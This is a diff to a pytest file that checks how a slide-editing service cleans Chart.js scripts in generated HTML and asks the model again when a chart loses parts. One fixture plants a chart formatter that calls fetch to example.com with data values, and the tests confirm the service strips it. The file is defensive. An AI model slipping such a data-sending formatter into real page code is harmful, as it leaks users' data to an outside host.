@@ -202,6 +202,8 @@ def test_html_edit_cuts_and_cleans_the_answer(server, fake, text, stored):
     assert r.json()["html_content"] == stored and r.json()["id"] != ids[0]
     assert r.json()["content"] == {"title": "Old"}, "the HTML edit changes only the HTML"
     assert slide_rows(server, deck)[0][4] == stored
+    assert len(fake.requests()) == 1 and "X-Quorvalen-Left-Out" not in r.headers, \
+        "a script that creates no chart is removed without asking again or saying so"
     call = fake.requests()[0]["body"]
     assert "**Edit Request:** Say new" in call["messages"][1]["content"]
     assert "```html\n<section" in call["messages"][1]["content"]
@@ -219,3 +221,64 @@ def test_html_edit_refusals_store_nothing(server, fake, text, detail):
     r = server.post(EDIT_HTML, json={"id": ids[0], "prompt": "x", "html": before[0][4]})
     assert (r.status_code, r.json()) == (400, {"detail": detail})
     assert slide_rows(server, deck) == before
+
+
+CHART_ID = "chart-0a1b2c"
+WHOLE_CHART = ("new Chart(document.getElementById('" + CHART_ID + "'), {type: 'bar', data: {labels: ['A', 'B'], "
+               "datasets: [{data: [3, 5]}]}, options: {plugins: {datalabels: {formatter: (v) => v + '%'}}}});")
+# The formatter calls out of the page: the chart stays, its formatter cannot.
+PART_LOST = WHOLE_CHART.replace("(v) => v + '%'", "(v) => { fetch('https://example.com/?' + v); return v; }")
+# The chart is drawn on a canvas the slide does not name by its id: nothing of the script stays.
+CHART_LOST = WHOLE_CHART.replace("document.getElementById('" + CHART_ID + "')", "top")
+
+
+# A retry that breaks the slide's canvas.
+BROKEN_CANVAS = '<section class="relative h-[720px] w-[1280px]"><h1>x</h1></section>'
+
+
+def chart_html(script):
+    if script.startswith("<"):
+        return script
+    return (f'<section class="{CANVAS}"><h1>Sales</h1><canvas id="{CHART_ID}" width="600" height="300"></canvas>'
+            f'<script>{script}</script></section>')
+
+
+def html_edits(fake):
+    return [c for c in fake.requests() if "expert HTML slide editor" in c["body"]["messages"][0]["content"]]
+
+
+@pytest.mark.parametrize("answers,status,feedback", [
+    ([PART_LOST, WHOLE_CHART], 200, "options.plugins.datalabels.formatter"),
+    ([CHART_LOST, WHOLE_CHART], 200, "is not a canvas of the slide"),
+    ([PART_LOST] * 3, 200, "options.plugins.datalabels.formatter"),
+    ([CHART_LOST] * 3, 400, "is not a canvas of the slide"),
+    ([PART_LOST, BROKEN_CANVAS], 200, "options.plugins.datalabels.formatter"),
+], ids=["part-mended", "chart-mended", "part-never-mended", "chart-never-mended", "retry-broke-the-slide"])
+def test_html_edit_asks_again_for_what_a_chart_lost(server, fake, answers, status, feedback):
+    deck, ids = smart_deck(server)
+    before = slide_rows(server, deck)
+    fake.script(*({"kind": "text", "text": chart_html(a)} for a in answers))
+    r = server.post(EDIT_HTML, json={"id": ids[0], "prompt": "Add a sales chart"})
+    assert r.status_code == status, r.text
+
+    calls = html_edits(fake)
+    assert len(calls) == len(answers)
+    for retry in calls[1:]:
+        said = retry["body"]["messages"][1]["content"]
+        assert "The prior response failed validation. Correct this" in said and feedback in said, said
+    assert "failed validation" not in calls[0]["body"]["messages"][1]["content"]
+
+    stored = slide_rows(server, deck)[0][4]
+    if status == 400:
+        assert feedback in r.json()["detail"] and CHART_ID in r.json()["detail"], r.text
+        assert slide_rows(server, deck) == before, "a refused edit stores nothing"
+        return
+    assert f'new Chart(document.getElementById("{CHART_ID}")' in stored and stored == r.json()["html_content"], \
+        "the last answer that kept its chart is stored"
+    left_out = r.headers.get("X-Quorvalen-Left-Out")
+    if answers[-1] == WHOLE_CHART:
+        assert left_out is None and '"formatter":function (v) { return (v + "%"); }' in stored
+    else:
+        named = json.loads(left_out)
+        assert len(named) == 1 and feedback in named[0] and "fetch" in named[0], named
+        assert "fetch" not in stored and "formatter" not in stored
